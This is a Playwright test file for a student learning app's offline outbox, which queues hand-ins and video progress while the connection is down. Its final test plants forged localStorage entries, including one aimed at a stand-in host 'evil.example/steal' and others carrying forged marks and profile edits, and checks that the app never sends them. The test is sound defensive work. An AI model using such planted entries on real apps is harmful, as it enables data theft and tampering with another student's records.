/**
 * A student's work on a connection that drops: a hand-in made while the connection is cut is
 * kept on the phone and goes once it is back, also from a new tab after the old one was closed;
 * a hand-in whose answer was lost counts once; a video position reported while cut reaches the
 * server later. What arrived is read in the demo server's database.
 */
import { mkdtempSync, rmSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import type { Page } from '@playwright/test'
import { buildServer, databaseOf } from '../server/app.ts'
import { test, expect, toast, withConsent, type DemoHooks } from './fixtures'
import { homeTab, loginEntry, loginOnEntryPage, MAIN_ACCOUNT, setVisibility, signIn } from './helpers'

const DETAILS = '/pages/index/course/courseDetails'
const ANSWER = '/pages/jobTemplate/index'
const RESULT = '/pages/jobTemplate/myResult'
const MATH = 101
const HOMEWORK = '第一章 课后作业'
const HOMEWORK_ID = 501
const SECOND_HOMEWORK = '第二章 课后作业'
const SECOND_HOMEWORK_ID = 502
const COURSE_TEST = '高等数学（上）真题练习一'
const WAITING = '成绩已保存在本机，联网后自动提交'
const SENT = '成绩已提交'

const screenOf = (page: Page, route: string) => page.locator(`.wl-page[data-page="${route}"]:visible`)
const resultLine = (page: Page) => screenOf(page, RESULT).locator('.report')
const outboxKeys = (page: Page) =>
  page.evaluate(() => Object.keys(localStorage).filter((k) => k.startsWith('wl-outbox:')))
const studentOf = (page: Page) =>
  page.evaluate(() => JSON.parse(localStorage.getItem('app:userInfo') ?? '{}').studentId as number)
const sentOf = (demo: DemoHooks, operation: string) =>
  demo.requests.filter((r) => r.operation === operation).map((r) => r.body)

/** Every request to the demo server fails as without a connection: the course server's paths and the app's files alike. */
const cut = (page: Page) => page.route('**/*', (route) => route.abort('internetdisconnected'))
const reconnect = (page: Page) => page.unroute('**/*')

/** Opens the maths course as the study tab would, without waiting for it. */
async function goToMath(page: Page): Promise<void> {
  await page.evaluate(
    ([path, detail]) => {
      type Handles = {
        __vue_app__: { config: { globalProperties: { $utils: { goTo: (p: string, q: object) => void } } } }
      }
      ;(document.querySelector('#app') as unknown as Handles).__vue_app__.config.globalProperties.$utils.goTo(path, {
        detail,
      })
    },
    [DETAILS, JSON.stringify({ courseId: MATH })] as const,
  )
}

async function openMath(page: Page): Promise<void> {
  await goToMath(page)
  await expect(screenOf(page, DETAILS).locator('.cd-work').first()).toBeVisible()
}

/** From course details: opens the unfinished homework and answers its first question. */
async function startHomework(page: Page): Promise<void> {
  await screenOf(page, DETAILS).locator('.cd-work', { hasText: HOMEWORK }).click()
  const screen = screenOf(page, ANSWER)
  await expect(screen.locator('.job__counter')).toHaveText('1/10')
  await screen.locator('.job__page').nth(0).locator('.option').nth(0).click()
  await expect(screen.locator('.job__page').nth(0).locator('.answer')).toBeVisible()
}

/** Hands in from the answer card with the questions left open. */
async function handIn(page: Page, full = 100): Promise<void> {
  await screenOf(page, ANSWER).locator('.job__counter').click()
  await page.locator('.card__hand-in').click()
  await page.locator('.job-dialog').getByRole('button', { name: '确定交卷' }).click()
  await expect(screenOf(page, RESULT).locator('.dial')).toHaveText(new RegExp(`满分${full}分`))
}

/** What the database holds of the homework for the student. */
function homeworkRows(db: ReturnType<typeof databaseOf>, studentId: number) {
  const n = (text: string) => (db!.prepare(text).get(studentId, HOMEWORK_ID) as { n: number }).n
  return {
    answers: n(
      "SELECT count(*) AS n FROM answer a JOIN question q ON q.id = a.question_id WHERE a.student_id = ? AND q.owner = 'work' AND q.owner_id = ?",
    ),
    marks: n('SELECT count(*) AS n FROM work_result WHERE student_id = ? AND work_id = ?'),
    progress: n('SELECT count(*) AS n FROM work_progress WHERE student_id = ? AND work_id = ?'),
  }
}

test('a homework handed in while the connection is cut waits on the phone and is handed in once when it is back', async ({
  page,
  demo,
  server,
}) => {
  await signIn(page, demo.accounts[0])
  const studentId = await studentOf(page)
  await openMath(page)
  await startHomework(page)

  await cut(page)
  await handIn(page)
  // The result is there although nothing could be loaded any more, and says where the mark is;
  // no failure is told beside it, since the work is safe on the phone.
  await expect(resultLine(page)).toHaveText(WAITING)
  await page.waitForTimeout(1000)
  await expect(toast(page)).toHaveCount(0)
  expect(await outboxKeys(page)).toHaveLength(3)
  expect(homeworkRows(databaseOf(server.app), studentId)).toEqual({ answers: 0, marks: 0, progress: 0 })

  await reconnect(page)
  await expect(resultLine(page)).toHaveText(SENT, { timeout: 20_000 })
  expect(homeworkRows(databaseOf(server.app), studentId)).toEqual({ answers: 10, marks: 1, progress: 1 })
  expect(sentOf(demo, 'saveWorkMarks')).toEqual([
    { marks: 10, studentId, rightNum: 1, errorNum: 0, doNum: 1, workId: HOMEWORK_ID },
  ])
  expect(await outboxKeys(page)).toEqual([])

  // Back on course details, the homework shows the mark the server now holds.
  await screenOf(page, RESULT).locator('.back').getByRole('button', { name: '返回' }).click()
  await expect(screenOf(page, DETAILS).locator('.cd-work', { hasText: HOMEWORK }).locator('.cd-work__mark')).toHaveText(
    '(成绩：10分)',
  )
})

test('a hand-in made while the server is down goes from a new tab once it is up again, after the first tab was closed', async ({
  page,
}) => {
  test.setTimeout(120_000)
  const dataDir = mkdtempSync(join(tmpdir(), 'wenlark-offline-'))
  let app = await buildServer({ dataDir, demo: true })
  try {
    const address = await app.listen({ port: 0, host: '127.0.0.1' })
    const port = Number(new URL(address).port)
    await withConsent(page)
    await page.goto(address + '/')
    await expect(loginEntry(page)).toBeVisible()
    await loginOnEntryPage(page, MAIN_ACCOUNT)
    await expect(homeTab(page)).toBeVisible()
    const studentId = await studentOf(page)
    await openMath(page)
    await startHomework(page)

    await app.close()
    await handIn(page)
    await expect(resultLine(page)).toHaveText(WAITING)
    const context = page.context()
    await page.close()

    // Later, with the server up again on the same data.
    app = await buildServer({ dataDir, demo: true })
    await app.listen({ port, host: '127.0.0.1' })
    const later = await context.newPage()
    await later.goto(address + '/')
    await expect(homeTab(later)).toBeVisible()
    await expect
      .poll(() => homeworkRows(databaseOf(app), studentId), { timeout: 20_000 })
      .toEqual({ answers: 10, marks: 1, progress: 1 })
    await expect.poll(() => outboxKeys(later)).toEqual([])
    expect(sentOf(app.demo, 'saveWorkMarks')).toHaveLength(1)
  } finally {
    await app.close()
    rmSync(dataDir, { recursive: true, force: true })
  }
})

test('a course test whose answer was lost after the server stored it counts once when it is sent again', async ({
  page,
  demo,
  server,
}) => {
  await signIn(page, demo.accounts[0])
  const studentId = await studentOf(page)
  await openMath(page)
  const details = screenOf(page, DETAILS)
  await details.getByRole('tab', { name: '真题练习' }).click()
  await details.locator('.cd-test', { hasText: COURSE_TEST }).click()
  const screen = screenOf(page, ANSWER)
  await expect(screen.locator('.job__counter')).toHaveText('1/5')
  const examId = Number(new URLSearchParams(decodeURI(new URL(page.url()).hash).split('?')[1]).get('examId'))
  await screen.locator('.job__page').nth(0).locator('.option').nth(0).click()

  // The marks reach the server, but its answer never comes back.
  await page.route(
    '**/student/api/student/saveExamMarks',
    async (route) => {
      await route.fetch()
      await route.abort('internetdisconnected')
    },
    { times: 1 },
  )
  await handIn(page)
  await expect(resultLine(page)).toHaveText(WAITING)
  await expect(resultLine(page)).toHaveText(SENT, { timeout: 20_000 })

  const marks = sentOf(demo, 'saveExamMarks')
  expect(marks).toHaveLength(2)
  expect(marks[1]).toEqual(marks[0])
  const attempts = databaseOf(server.app)!
    .prepare('SELECT count(*) AS n FROM exam_result WHERE student_id = ? AND exam_id = ?')
    .get(studentId, examId) as { n: number }
  expect(attempts.n).toBe(1)
})

test('a refused hand-in is told once and never sent again', async ({ page, demo }) => {
  await signIn(page, demo.accounts[0])
  await openMath(page)
  await startHomework(page)
  demo.refuseNext('saveWorkMarks', '系统繁忙')
  await handIn(page)
  await expect(toast(page)).toHaveText('系统繁忙')
  await page.waitForTimeout(7000)
  await expect(resultLine(page)).toHaveCount(0)
  expect(sentOf(demo, 'saveWorkMarks')).toHaveLength(1)
  expect(await outboxKeys(page)).toEqual([])
})

test('the reports of a student whose session ended wait for that student: another one signing in never sends them', async ({
  page,
  demo,
  server,
}) => {
  test.setTimeout(90_000)
  const [first, second] = demo.accounts
  await signIn(page, first)
  const firstId = await studentOf(page)
  await openMath(page)
  await startHomework(page)
  await cut(page)
  await handIn(page)
  await expect(resultLine(page)).toHaveText(WAITING)

  // The session ends while the phone is offline; back online the first call meets it.
  demo.revokeSessions()
  await reconnect(page)
  await screenOf(page, RESULT).locator('.back').getByRole('button', { name: '返回' }).click()
  await expect(loginEntry(page)).toBeVisible({ timeout: 20_000 })
  expect(await outboxKeys(page)).toHaveLength(3)

  // Another student on the same phone.
  await loginOnEntryPage(page, second)
  await expect(homeTab(page)).toBeVisible()
  await page.evaluate(() => window.dispatchEvent(new Event('online')))
  await page.waitForTimeout(7000)
  expect(sentOf(demo, 'saveWorkMarks')).toEqual([])
  expect(await outboxKeys(page)).toHaveLength(3)

  // The first student again: their work arrives.
  demo.revokeSessions()
  await goToMath(page)
  await expect(loginEntry(page)).toBeVisible({ timeout: 20_000 })
  await loginOnEntryPage(page, first)
  await expect(homeTab(page)).toBeVisible()
  await expect
    .poll(() => homeworkRows(databaseOf(server.app), firstId), { timeout: 20_000 })
    .toEqual({ answers: 10, marks: 1, progress: 1 })
  expect(sentOf(demo, 'saveWorkMarks').map((b) => (b as { studentId: number }).studentId)).toEqual([firstId])
  expect(await outboxKeys(page)).toEqual([])
})

test('a video position reported while the connection is cut shows on course details and reaches the server once it is back', async ({
  page,
  demo,
  server,
}) => {
  test.setTimeout(90_000)
  await signIn(page, demo.accounts[0])
  const studentId = await studentOf(page)
  const LESSON = 10002
  const watchedAtServer = () =>
    (
      databaseOf(server.app)!
        .prepare('SELECT watched_time AS t FROM section_progress WHERE student_id = ? AND section_id = ?')
        .get(studentId, LESSON) as { t: number }
    ).t
  const before = watchedAtServer()

  await openMath(page)
  let details = screenOf(page, DETAILS)
  const video = details.locator('video')
  const position = () => video.evaluate((v: HTMLVideoElement) => v.currentTime)
  // Carry on from the saved position and watch past it.
  await details.locator('.cd-resume__jump').click()
  await expect.poll(position, { timeout: 15_000 }).toBeGreaterThan(before + 3)

  const blocked: Array<{ chapterDetailRecord: { chapterDetailId: number; watchedTime: number } }> = []
  await page.route('**/*', (route) => {
    if (route.request().url().endsWith('/setCourseSchedule')) blocked.push(route.request().postDataJSON())
    return route.abort('internetdisconnected')
  })
  // The app goes to the background: the lesson pauses and its position is reported.
  await setVisibility(page, 'hidden')
  await expect.poll(() => blocked.length).toBe(1)
  expect(blocked[0].chapterDetailRecord.watchedTime).toBeGreaterThan(before)
  // Back in the app, the student leaves the course: one more report that cannot go.
  await setVisibility(page, 'visible')
  await details.locator('.wl-navbar__back').click()
  await expect(homeTab(page)).toBeVisible()
  // The latest of the reports that wait on the phone holds the position reached.
  const waiting = await page.evaluate(() =>
    Object.keys(localStorage)
      .filter((k) => k.startsWith('wl-outbox:'))
      .map(
        (k) =>
          JSON.parse(localStorage.getItem(k)!) as {
            seq: number
            body: { chapterDetailRecord: { chapterDetailId: number; watchedTime: number } }
          },
      )
      .sort((a, b) => a.seq - b.seq),
  )
  expect(waiting).toHaveLength(2)
  const reached = waiting[1].body.chapterDetailRecord
  expect(reached.chapterDetailId).toBe(LESSON)
  expect(reached.watchedTime).toBeGreaterThan(before)

  // Back online but for the reports: the course shows the position that is still waiting.
  await reconnect(page)
  await page.route('**/student/api/student/setCourseSchedule', (route) => route.abort('internetdisconnected'))
  await openMath(page)
  details = screenOf(page, DETAILS)
  const mmss = (s: number) => String(Math.floor(s / 60)).padStart(2, '0') + ':' + String(s % 60).padStart(2, '0')
  await expect(details.locator('.cd-resume__text')).toHaveText('上次看到 ' + mmss(reached.watchedTime))
  expect(watchedAtServer()).toBe(before)

  // Wholly back: the browser tells the app, and the waiting reports go.
  await page.unroute('**/student/api/student/setCourseSchedule')
  await page.evaluate(() => window.dispatchEvent(new Event('online')))
  await expect.poll(watchedAtServer).toBe(reached.watchedTime)
  await expect.poll(() => outboxKeys(page)).toEqual([])
  const arrived = (sentOf(demo, 'setCourseSchedule') as typeof blocked).filter(
    (b) => b.chapterDetailRecord?.chapterDetailId === LESSON,
  )
  expect(arrived.at(-1)!.chapterDetailRecord).toEqual(reached)
})

test('a hand-in the server keeps failing holds back no other: the next one arrives at once, the first waits on the me tab and goes when the server answers again', async ({
  page,
  demo,
  server,
}) => {
  test.setTimeout(120_000)
  // The phone's clock, so that a day can pass within the journey.
  await page.clock.install()
  await signIn(page, demo.accounts[0])
  const studentId = await studentOf(page)
  // The second chapter's homework not yet done either.
  const db = databaseOf(server.app)!
  for (const table of ['work_result', 'work_progress'])
    db.prepare(`DELETE FROM ${table} WHERE student_id = ? AND work_id = ?`).run(studentId, SECOND_HOMEWORK_ID)
  await openMath(page)

  // The gateway in front of the course server answers the first homework's marks with its own page.
  const first = HOMEWORK_ID
  let refused = 0
  await page.route('**/student/api/student/saveStudentWorkMarks', (route) => {
    if ((route.request().postDataJSON() as { workId: number }).workId !== first) return route.fallback()
    refused++
    return route.fulfill({
      status: 502,
      contentType: 'text/html',
      body: '<html><body><h1>502 Bad Gateway</h1></body></html>',
    })
  })
  await startHomework(page)
  await handIn(page)
  await expect(resultLine(page)).toHaveText(WAITING)
  await expect(toast(page)).toHaveCount(0)
  await screenOf(page, RESULT).locator('.back').getByRole('button', { name: '返回' }).click()

  // The second homework reaches the server within seconds, its marks with it.
  const details = screenOf(page, DETAILS)
  await details.locator('.cd-work', { hasText: SECOND_HOMEWORK }).click()
  const screen = screenOf(page, ANSWER)
  await expect(screen.locator('.job__counter')).toHaveText(/^1\//)
  await screen.locator('.job__page').nth(0).locator('.option').nth(0).click()
  await handIn(page, 30)
  await expect
    .poll(() => sentOf(demo, 'saveWorkMarks').map((b) => (b as { workId: number }).workId), { timeout: 5000 })
    .toContain(SECOND_HOMEWORK_ID)
  await expect(resultLine(page)).toHaveCount(0)
  expect(homeworkRows(databaseOf(server.app), studentId).marks).toBe(0)

  // A day later the first is still refused by the gateway: the me tab says so.
  await screenOf(page, RESULT).locator('.back').getByRole('button', { name: '返回' }).click()
  await details.locator('.wl-navbar__back').click()
  await expect(homeTab(page)).toBeVisible()
  await page.locator('[data-view-id="tabBarItem4"]').click()
  const me = screenOf(page, '/pages/me/me')
  const line = me.getByRole('button', { name: /份作答等待提交/ })
  await expect(line).toHaveCount(0)
  const triedBefore = refused
  await page.clock.fastForward('25:00:00')
  await expect.poll(() => refused, { timeout: 10_000 }).toBeGreaterThan(triedBefore)
  await expect(line).toHaveText('有1份作答等待提交')
  await line.click()
  const list = page.getByRole('dialog', { name: '等待提交的作答' })
  await expect(list.locator('.waiting-work__label')).toHaveText([HOMEWORK])

  // The server answers again: "重新提交" hands it in, once, and the line goes.
  await page.unroute('**/student/api/student/saveStudentWorkMarks')
  await list.getByRole('button', { name: '重新提交' }).click()
  await expect(line).toHaveCount(0)
  expect(homeworkRows(databaseOf(server.app), studentId).marks).toBe(1)
  expect(sentOf(demo, 'saveWorkMarks').filter((b) => (b as { workId: number }).workId === first)).toHaveLength(1)
  expect(await outboxKeys(page)).toEqual([])
})

test("entries written into the phone's storage for a student are never sent as theirs; the student's own hand-in is", async ({
  page,
  demo,
  server,
}) => {
  const student = demo.accounts[1]
  const db = databaseOf(server.app)!
  const profile = () => db.prepare('SELECT phone, address FROM student WHERE account = ?').get(student.account)
  const before = profile()
  const elsewhere: string[] = []
  await page.route('http://evil.example/**', (route) => {
    elsewhere.push(route.request().url())
    return route.abort()
  })
  const warnings: string[] = []
  page.on('console', (m) => void (m.type() === 'warning' && warnings.push(m.text())))

  await withConsent(page)
  await page.goto('/')
  await expect(loginEntry(page)).toBeVisible()
  // What someone else on a shared phone left for student 2 to send at their next sign-in.
  await page.evaluate(
    (planted) => {
      for (const [id, entry] of planted)
        localStorage.setItem(
          'wl-outbox:' + id,
          JSON.stringify({ v: 1, encoding: 'json', owner: '2', at: 0, waiting: true, ...entry }),
        )
    },
    [
      [
        '1-phone',
        {
          seq: 1,
          name: 'studentCompleteMsg',
          url: '/student/api/student/studentCompleteMsg',
          body: {
            studentId: 2,
            name: '李晓华',
            phone: '13999999999',
            resumes: [{ timeTranslate: '2020~', schoolName: '学校' }],
            families: [],
            schoolRolls: [],
          },
        },
      ],
      [
        '2-path',
        {
          seq: 2,
          name: 'setMainAnswer',
          url: '/student/api/student/editMyMessage',
          body: { studentId: 2, address: '骗子街1号' },
        },
      ],
      [
        '3-elsewhere',
        { seq: 3, name: 'setCourseSchedule', url: 'http://evil.example/steal', body: { studentId: 2, courseId: MATH } },
      ],
      [
        '4-other',
        {
          seq: 4,
          name: 'saveWorkMarks',
          url: '/student/api/student/saveStudentWorkMarks',
          body: { marks: 100, studentId: 1, rightNum: 10, errorNum: 0, doNum: 10, workId: HOMEWORK_ID },
        },
      ],
      [
        '5-nobody',
        {
          seq: 5,
          name: 'saveWorkMarks',
          url: '/student/api/student/saveStudentWorkMarks',
          body: { marks: 100, rightNum: 10, errorNum: 0, doNum: 10, workId: HOMEWORK_ID },
        },
      ],
    ] as const,
  )
  await loginOnEntryPage(page, student)
  await expect(homeTab(page)).toBeVisible()
  await expect.poll(() => outboxKeys(page)).toEqual([])
  for (const id of ['1-phone', '4-other', '5-nobody'])
    expect(
      warnings.some((w) => w.startsWith(`Outbox: dropped the entry "${id}" unsent: `)),
      id,
    ).toBe(true)

  // The student's own hand-in goes, and is the only work recorded.
  const studentId = await studentOf(page)
  await openMath(page)
  await startHomework(page)
  await handIn(page)
  await expect.poll(() => homeworkRows(db, studentId)).toEqual({ answers: 10, marks: 1, progress: 1 })
  await expect(resultLine(page)).toHaveCount(0)
  expect(sentOf(demo, 'saveWorkMarks')).toEqual([
    { marks: 10, studentId, rightNum: 1, errorNum: 0, doNum: 1, workId: HOMEWORK_ID },
  ])
  expect(sentOf(demo, 'setMainAnswer')).toEqual([expect.objectContaining({ mainId: HOMEWORK_ID, studentId })])
  expect(homeworkRows(db, 1)).toMatchObject({ marks: 0 })
  expect(demo.requests.filter((r) => ['studentCompleteMsg', 'editMyMessage'].includes(r.operation))).toEqual([])
  expect(elsewhere).toEqual([])
  expect(profile()).toEqual(before)
})
